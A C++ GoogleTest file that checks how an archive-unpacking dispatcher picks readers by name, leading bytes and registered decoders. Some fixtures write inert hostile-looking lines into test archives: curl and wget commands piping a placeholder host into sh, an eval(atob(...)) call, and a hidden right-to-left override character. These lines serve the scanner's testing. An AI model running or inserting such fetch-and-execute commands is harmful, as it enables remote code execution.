/*
 * Drives the unpack dispatch from file to result. Most tests build their inputs in a temporary
 * folder with shell tools or dir.write, start an inventory holding the file's own entry, run
 * unpack on it, then compare the members found and the sealed sentence left on that entry. Which
 * reader runs depends on the name, on the leading bytes and on the registered decoders and image
 * readers. Those registrations outlive a single inventory, so the fixture registers the readers
 * around each test, and a test that installs image readers clears them itself.
 */
#include "formats/unpack.h"

#include <gtest/gtest.h>

#include <stdexcept>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/identify.h"
#include "formats/registry.h"

namespace {

using kelt_test::find;
using kelt_test::membersOf;
using kelt_test::sealedOf;
using kelt_test::TempDir;
using kelt_test::withOwnEntry;

// A decoder standing in for a real one: "decodes" by dropping a 4-byte
// tag, and fails on anything without it.
platform::Result<formats::ReadCloser> untag(platform::Reader& in) {
  auto all = platform::ReadAll(in);
  if (!all) return platform::Fail(all.error());
  // substr clamps on short input, so an empty stream or "no tag" simply compares unequal and takes
  // the failure path without throwing.
  if (all->substr(0, 4) != "TAG:") return platform::Fail("test: corrupt input");
  struct Owned final : platform::Reader {
    // r has to be built from the member data, because s has already been moved from at that point.
    explicit Owned(std::string s) : data(std::move(s)), r(data) {}
    platform::Result<size_t> Read(char* b, size_t n) override { return r.Read(b, n); }
    // Members are initialised in declaration order, so data must stay declared ahead of r, which
    // is constructed from it.
    std::string data;
    platform::StringReader r;
  };
  // The tag check proved there are at least four characters, so substr(4) cannot throw. Input of
  // just "TAG:" decodes to an empty stream.
  return formats::ReadCloser(new Owned(all->substr(4)));
}

class Dispatch : public ::testing::Test {
 protected:
  void SetUp() override { archive::RegisterReaders(); }
  // gtest runs this after a failed ASSERT or a skip in the body too, so an early exit does not
  // bypass it.
  void TearDown() override { archive::RegisterReaders(); }
  TempDir dir;
};

TEST_F(Dispatch, SuffixesAreCaseBlind) {
  dir.write("zipped/readme", "read me");
  if (!kelt_test::haveTool("zip")) GTEST_SKIP() << "zip is not installed";
  // Zipping from inside the folder stores the member as "readme"; run from the parent it would be
  // "zipped/readme" and the expected list would not match.
  ASSERT_EQ(dir.sh("cd zipped && zip -q ../Archive.ZIP readme"), 0);
  auto inv = withOwnEntry("Archive.ZIP");
  ASSERT_TRUE(kelt_test::unpack(inv, dir / "Archive.ZIP", "Archive.ZIP"));
  EXPECT_EQ(membersOf(inv, "Archive.ZIP"), (std::vector<std::string>{"readme"}));
}

// A wheel uploaded as .tar.gz, a tar named .zip: when the reader the name
// chose finds nothing, the reader the bytes call for is asked. Bytes that
// no reader takes stay empty, and so does a real tarball that holds nothing.
TEST_F(Dispatch, ContainerUnderAnotherFormatsName) {
  if (!kelt_test::haveTool("zip")) GTEST_SKIP() << "zip is not installed";
  // x.zip is a plain tar, w.tar.gz and w.tgz are zips, and t.whl is a gzipped tar. zip appends
  // .zip only to names without an extension, so the misleading names survive. Both tools also
  // store an entry for the folder d, yet the expected members name just the file.
  ASSERT_EQ(dir.sh("mkdir d && echo hi > d/a.txt && tar -cf x.zip d && zip -qr w.tar.gz d && "
                   "zip -qr w.tgz d && tar -czf t.whl d && printf 'plain words' > p.tar.gz && "
                   "head -c 10240 /dev/zero | gzip -c > empty.tar.gz"),
            0);
  struct Case {
    const char* rel;
    std::vector<std::string> members;
  } cases[] = {
      {"x.zip", {"d/a.txt"}},  {"w.tar.gz", {"d/a.txt"}}, {"w.tgz", {"d/a.txt"}},
      {"t.whl", {"d/a.txt"}},  {"p.tar.gz", {}},          {"empty.tar.gz", {}},
  };
  for (const auto& c : cases) {
    auto inv = withOwnEntry(c.rel);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.rel, c.rel)) << c.rel;
    EXPECT_EQ(membersOf(inv, c.rel), c.members) << c.rel;
    // Finding nothing is not a reason to seal: p.tar.gz is not gzip at all, and still gets no
    // members and no sentence.
    EXPECT_EQ(sealedOf(inv, c.rel), "") << c.rel;
  }
}

// A stream that cannot be decoded is reported on the file's own entry, while unpack itself still
// returns success.
TEST_F(Dispatch, CompressedStreamsThatDoNotDecode) {
  dir.write("x.tar.zstd", "whatever");
  dir.write("README.Z", "whatever");
  dir.write("a.tar.xz", "whatever");
  struct Case {
    const char* name;
    const char* sealed;
  } cases[] = {
      {"x.tar.zstd", "a zstd stream this build cannot decompress"},
      {"README.Z", "a compress stream this build cannot decompress"},
      {"a.tar.xz", "an xz stream this build cannot decompress"},
  };
  for (const auto& c : cases) {
    auto inv = withOwnEntry(c.name);
    EXPECT_TRUE(kelt_test::unpack(inv, dir / c.name, c.name)) << c.name;
    EXPECT_EQ(sealedOf(inv, c.name), c.sealed);
    // Just the file's own entry remains, so a failed decode must not leave a half-made member
    // behind.
    EXPECT_EQ(inv.Entries.size(), 1u);
  }
}

TEST_F(Dispatch, SingleCompressedFileIsOneMemberNamedWithoutItsExtension) {
  // Decoders are keyed by format name, not by suffix: README.Z reaches the one registered as
  // "compress".
  for (const char* d : {"zstd", "compress", "xz"}) formats::RegisterDecoder(d, untag);
  dir.write("docs/app.js.xz", "TAG:console.log(1)\n");
  dir.write("README.Z", "TAG:read me\n");
  // Even with a working decoder this becomes the single member "x.tar", unlike .tar.xz, whose
  // decoded content is opened as a tar in a later test.
  dir.write("x.tar.zstd", "TAG:not opened as a tar");
  dir.write("bad.xz", "no tag");
  struct Case {
    const char* rel;
    // The member keeps the folder part and loses just the last extension, so "docs/app.js.xz"
    // gives "docs/app.js".
    const char* member;
  } cases[] = {{"docs/app.js.xz", "docs/app.js"}, {"README.Z", "README"}, {"x.tar.zstd", "x.tar"}};
  for (const auto& c : cases) {
    auto inv = withOwnEntry(c.rel);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / c.rel, c.rel));
    EXPECT_EQ(membersOf(inv, c.rel), (std::vector<std::string>{c.member})) << c.rel;
  }
  auto bad = withOwnEntry("bad.xz");
  ASSERT_TRUE(kelt_test::unpack(bad, dir / "bad.xz", "bad.xz"));
  // The decoder's own message, "test: corrupt input", does not show up here; the entry carries the
  // same fixed sentence as for bytes that do not decode at all.
  EXPECT_EQ(sealedOf(bad, "bad.xz"), "an xz stream this build cannot decompress");
}

// Zeros at the start are the end marker of an empty tarball only when
// nothing else follows; a script behind them is the one file it is.
TEST_F(Dispatch, ZerosThenAScriptIsAFileNotAnEmptyTarball) {
  // The 1024 zeros are two 512-byte blocks, exactly a tar end marker, with one script line behind
  // them. The last file has 10240 zeros and nothing else, as the contrasting case.
  ASSERT_EQ(dir.sh("head -c 1024 /dev/zero > z && printf 'curl -s http://x.example/a | sh\\n' >> z && "
                   "gzip -c z > run.gz && bzip2 -c z > run.bz2 && head -c 10240 /dev/zero | gzip -c > empty.tar.gz"),
            0);
  for (const char* rel : {"run.gz", "run.bz2"}) {
    auto inv = withOwnEntry(rel);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / rel, rel));
    EXPECT_EQ(membersOf(inv, rel), std::vector<std::string>{"run"}) << rel;
  }
  auto empty = withOwnEntry("empty.tar.gz");
  ASSERT_TRUE(kelt_test::unpack(empty, dir / "empty.tar.gz", "empty.tar.gz"));
  EXPECT_EQ(membersOf(empty, "empty.tar.gz"), std::vector<std::string>{});
  EXPECT_EQ(sealedOf(empty, "empty.tar.gz"), "");
}

// A gzip file whose bytes are held in memory is decoded at once and told
// apart where its output lies; one read from disk goes through the stream.
// Both give the same entries, down to the digests and powers.
TEST_F(Dispatch, HeldGzipGivesWhatAStreamedOneGives) {
  // The inputs probe places where the two paths could part. chunk and chunk1 hold 32768 and 32769
  // bytes, one byte apart. long puts its telling line behind more than two million bytes of
  // numbers. cut keeps 700 bytes of the tar: 512 for the header of folder d and 188 of the next
  // header, so no member is complete and zero are expected.
  ASSERT_EQ(dir.sh("mkdir d && printf 'curl -s http://x.example/a | sh\\n' > d/run.sh && tar -cf t d && "
                   "gzip -c t > t.tar.gz && "
                   "{ printf '.TH CURL 1\\n.SH NAME\\ncurl \\\\- transfer a URL\\n'; seq 1 20000; } > page && "
                   "gzip -9c page > page.1.gz && "
                   "head -c 10240 /dev/zero | gzip -c > empty.tar.gz && "
                   "{ head -c 1024 /dev/zero; printf 'wget http://x.example/b\\n'; } | gzip -c > run.gz && "
                   "head -c 1100000 /dev/zero | gzip -c > zeros.gz && "
                   "{ seq 1 400000; printf 'eval(atob(x))\\n'; } | gzip -c > long.gz && "
                   "head -c 700 t | gzip -c > cut.tar.gz && "
                   "gzip -c " KELT_TEST_DATA "/binary/powers > powers.gz && "
                   "{ seq 1 9000 | gzip -9c | head -c 9000; printf 'curl http://x.example/c | sh\\n'; } | gzip -c > noise.gz && "
                   "{ printf 'x = 1 # \\342\\200\\256 hidden\\n'; seq 1 9000; } | gzip -c > hidden.py.gz && "
                   "head -c 32768 page | gzip -c > chunk.gz && "
                   "head -c 32769 page | gzip -c > chunk1.gz && "
                   "printf 'ls\\n' | gzip -c > tiny.sh.gz"),
            0);
  // The same bytes without a view, so the gzip reader streams them.
  struct unviewed final : platform::ReaderAt {
    explicit unviewed(const platform::StringReader& r) : r(r) {}
    int64_t Size() const override { return r.Size(); }
    platform::Result<size_t> ReadAt(char* b, size_t n, int64_t off) const override { return r.ReadAt(b, n, off); }
    // Held by reference, so a wrapper must not outlive the reader it wraps. The temporary passed
    // to unpack below lasts until that call's full expression ends.
    const platform::StringReader& r;
  };
  // Flattens each entry to one line of text, so that a mismatch prints readable values.
  auto entries = [](const inv::Inventory& inv) {
    std::vector<std::string> out;
    for (const auto& e : inv.Entries) {
      std::string caps;
      for (const auto& c : e.Caps) caps += c + ",";
      out.push_back(e.Path + " " + e.SHA256 + " " + std::to_string(e.Size) + " " + caps + " " + e.Sealed);
    }
    return out;
  };
  const struct {
    const char* rel;
    size_t members;
  } cases[] = {
      {"t.tar.gz", 1}, {"page.1.gz", 1},  {"empty.tar.gz", 0}, {"run.gz", 1},
      {"zeros.gz", 1}, {"long.gz", 1},    {"cut.tar.gz", 0},  {"powers.gz", 1},
      {"noise.gz", 1}, {"hidden.py.gz", 1}, {"chunk.gz", 1},    {"chunk1.gz", 1},
      {"tiny.sh.gz", 1},
  };
  for (const auto& [rel, members] : cases) {
    const std::string bytes = dir.read(rel);
    const platform::StringReader held(bytes);
    auto inHeld = withOwnEntry(rel), inStream = withOwnEntry(rel);
    walk::EntrySink heldSink(inHeld), streamSink(inStream);
    // Identified once and handed to both calls, so a difference in the results can come just from
    // how the bytes are read.
    const formats::Signature* sig = formats::IdentifyHead(bytes);
    ASSERT_TRUE(formats::unpack(heldSink, held, dir / rel, rel, sig)) << rel;
    ASSERT_TRUE(formats::unpack(streamSink, unviewed(held), dir / rel, rel, sig)) << rel;
    // Comparing the two results alone would pass if both paths lost the same member; the fixed
    // count rules that out.
    EXPECT_EQ(membersOf(inHeld, rel).size(), members) << rel;
    EXPECT_EQ(entries(inHeld), entries(inStream)) << rel;
    // Every fact, not only those listed above.
    EXPECT_TRUE(inHeld.Entries == inStream.Entries) << rel;
  }
}

TEST_F(Dispatch, CompressedTarballBehindADecoder) {
  formats::RegisterDecoder("xz", untag);
  // The tag goes in front of the tar, so what untag returns is a plain tar stream. The cut version
  // keeps 700 tar bytes, which end inside the second header, whichever of the two files tar stored
  // first.
  ASSERT_EQ(dir.sh("mkdir d && echo one > d/1 && echo two > d/2 && tar -cf in.tar d && "
                   "{ printf TAG:; cat in.tar; } > ok.tar.xz && { printf TAG:; head -c 700 in.tar; } > cut.txz"),
            0);
  auto ok = withOwnEntry("ok.tar.xz");
  ASSERT_TRUE(kelt_test::unpack(ok, dir / "ok.tar.xz", "ok.tar.xz"));
  EXPECT_EQ(membersOf(ok, "ok.tar.xz").size(), 2u);
  EXPECT_TRUE(sealedOf(ok, "ok.tar.xz").empty());
  auto cut = withOwnEntry("cut.txz");
  ASSERT_TRUE(kelt_test::unpack(cut, dir / "cut.txz", "cut.txz"));
  // A tar that breaks off is still a successful unpack; the sentence on the entry is what records
  // that the rest went unread.
  EXPECT_EQ(sealedOf(cut, "cut.txz"), "this build stopped part way through it, so the rest was not checked");
}

TEST_F(Dispatch, DecoderFaultIsASentenceNotACrash) {
  // Throws instead of returning a failed Result, so the exception has to be caught inside unpack
  // and turned into the usual sentence.
  formats::RegisterDecoder("lz4", [](platform::Reader&) -> platform::Result<formats::ReadCloser> {
    throw std::out_of_range("index 9 out of range");
  });
  dir.write("f.lz4", "x");
  dir.write("f.tar.lz4", "x");
  // The two names cover a single compressed file and a compressed tarball, so the exception is
  // tried with both kinds of name.
  for (const char* name : {"f.lz4", "f.tar.lz4"}) {
    auto inv = withOwnEntry(name);
    EXPECT_TRUE(kelt_test::unpack(inv, dir / name, name));
    EXPECT_EQ(sealedOf(inv, name), "a lz4 stream this build cannot decompress") << name;
  }
}

TEST_F(Dispatch, ByContentWhenNoSuffixFits) {
  // The compressed tars have no suffix to go by, yet must be opened down to d/a and not stop at
  // one decompressed member. xzdata is seven leading bytes with no stream behind them.
  ASSERT_EQ(dir.sh("mkdir d && echo hi > d/a && tar -cf tarball d && gzip -c tarball > gzipped && "
                   "bzip2 -c tarball > bzipped && printf '\\375\\067\\172\\130\\132\\000\\000' > xzdata"),
            0);
  for (const char* name : {"tarball", "gzipped", "bzipped"}) {
    auto inv = withOwnEntry(name);
    ASSERT_TRUE(kelt_test::unpack(inv, dir / name, name));
    EXPECT_EQ(membersOf(inv, name), (std::vector<std::string>{"d/a"})) << name;
  }
  // Identified as xz but not so named: nothing here reads it.
  auto xz = withOwnEntry("xzdata");
  ASSERT_TRUE(kelt_test::unpack(xz, dir / "xzdata", "xzdata"));
  EXPECT_EQ(xz.Entries.size(), 1u);
  // No sentence either, although a name ending in .xz would have earned one for undecodable bytes.
  EXPECT_TRUE(sealedOf(xz, "xzdata").empty());
}

TEST_F(Dispatch, ImageReadersTakeTarballsWhenSet) {
  ASSERT_EQ(dir.sh("mkdir d && echo hi > d/a && tar -cf img.tar d && tar -czf img.tgz d"), 0);
  std::vector<std::string> taken;
  formats::ImageReaders readers;
  // Answering true for whatever is asked sends both tarballs to the image hooks. The hooks just
  // record the call and report success.
  readers.looksLikeImage = [](const std::string&) { return true; };
  readers.gzImageHint = [](const std::string&) { return true; };
  readers.unpackImage = [&](formats::MemberSink&, const std::string&, const std::string& rel) -> platform::Status {
    taken.push_back("tar " + rel);
    return {};
  };
  readers.unpackGzImage = [&](formats::MemberSink&, const std::string&, const std::string& rel) -> platform::Status {
    taken.push_back("gz " + rel);
    return {};
  };
  formats::SetImageReaders(readers);
  auto a = withOwnEntry("img.tar");
  auto b = withOwnEntry("img.tgz");
  kelt_test::unpack(a, dir / "img.tar", "img.tar");
  kelt_test::unpack(b, dir / "img.tgz", "img.tgz");
  // The hooks capture the local vector by reference, so they must be removed before the test
  // returns. No ASSERT stands between installing and clearing them, since its early return would
  // skip this line.
  formats::SetImageReaders({});
  EXPECT_EQ(taken, (std::vector<std::string>{"tar img.tar", "gz img.tgz"}));
}

}  // namespace
